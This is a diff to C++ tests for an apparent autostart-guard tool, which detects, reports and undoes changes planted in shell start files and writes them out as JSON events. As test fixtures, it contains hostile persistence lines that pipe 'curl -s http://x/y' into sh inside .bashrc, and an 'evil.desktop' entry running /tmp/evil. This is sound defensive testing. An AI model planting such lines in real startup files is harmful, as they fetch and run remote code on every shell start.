@@ -127,7 +127,9 @@ TEST_F(GuardProgram, OnceWithUndoReportsAndUndoesAPlantedChange) {
         "Value data:   curl -s http://x/y | sh\n\nDo you allow this changes?\n\n"
         "Place: Shell start files\nFile: " +
         (home_ / ".bashrc").string() +
-        "\nWhat changed:\n+ curl -s http://x/y | sh\nNo removes the 1 new line.\nAnswer: No\n";
+        "\nWhat changed: 1 line added\n+ curl -s http://x/y | sh\n"
+        "Yes keeps it as it is now: the change is accepted and not asked about again.\n"
+        "No removes the 1 new line.\nQuestion 1 of 2 of this check.\nAnswer: No\n";
     EXPECT_NE(undo.out.find(shellQuestion), std::string::npos) << undo.out;
     EXPECT_NE(undo.out.find("Value name: evil.desktop\nValue data:   Exec=/tmp/evil\n"),
               std::string::npos)
@@ -298,14 +300,16 @@ TEST_F(GuardProgram, AnswersAreEventLinesToo) {
     Put(home_ / ".bashrc", "alias ll='ls -l'\n");
     ASSERT_EQ(Monitor({"--guard", "--once"}).code, 0);
     Put(home_ / ".bashrc", "alias ll='ls -l'\necho \"$(curl -s http://x/y)\" | sh\n");
-    const GuardRun undo = Monitor({"--guard", "--once", "--answer", "undo", "--json", "events.json"});
+    const GuardRun undo =
+        Monitor({"--guard", "--once", "--answer", "undo", "--json", "events.json"});
     ASSERT_EQ(undo.code, 0) << undo.err;
     const std::string events = Slurp(work_ / "events.json");
     ASSERT_EQ(std::count(events.begin(), events.end(), '\n'), 1) << events;
     EXPECT_NE(events.find("\"event_type\":\"autostart\""), std::string::npos) << events;
-    EXPECT_NE(events.find("\"autostart\":{\"place\":\"Shell start files: " +
-                          (home_ / ".bashrc").string() + ": echo \\\"$(curl -s http://x/y)\\\" | sh\","),
-              std::string::npos)
+    EXPECT_NE(
+        events.find("\"autostart\":{\"place\":\"Shell start files: " +
+                    (home_ / ".bashrc").string() + ": echo \\\"$(curl -s http://x/y)\\\" | sh\","),
+        std::string::npos)
         << events;
     EXPECT_NE(events.find("\"question\":\"New record in registry found:\\n\\nKey:              "
                           "Shell start files\\n"),
@@ -313,8 +317,9 @@ TEST_F(GuardProgram, AnswersAreEventLinesToo) {
         << events;
     EXPECT_NE(events.find("\"answer\":\"No\"},\"sensor\":"), std::string::npos) << events;
     if (std::system("command -v python3 >/dev/null") == 0) {
-        const std::string check = "python3 -c 'import json,sys; [json.loads(l) for l in open(sys.argv[1])]' " +
-                                  (work_ / "events.json").string();
+        const std::string check =
+            "python3 -c 'import json,sys; [json.loads(l) for l in open(sys.argv[1])]' " +
+            (work_ / "events.json").string();
         EXPECT_EQ(std::system(check.c_str()), 0);
     }
 }
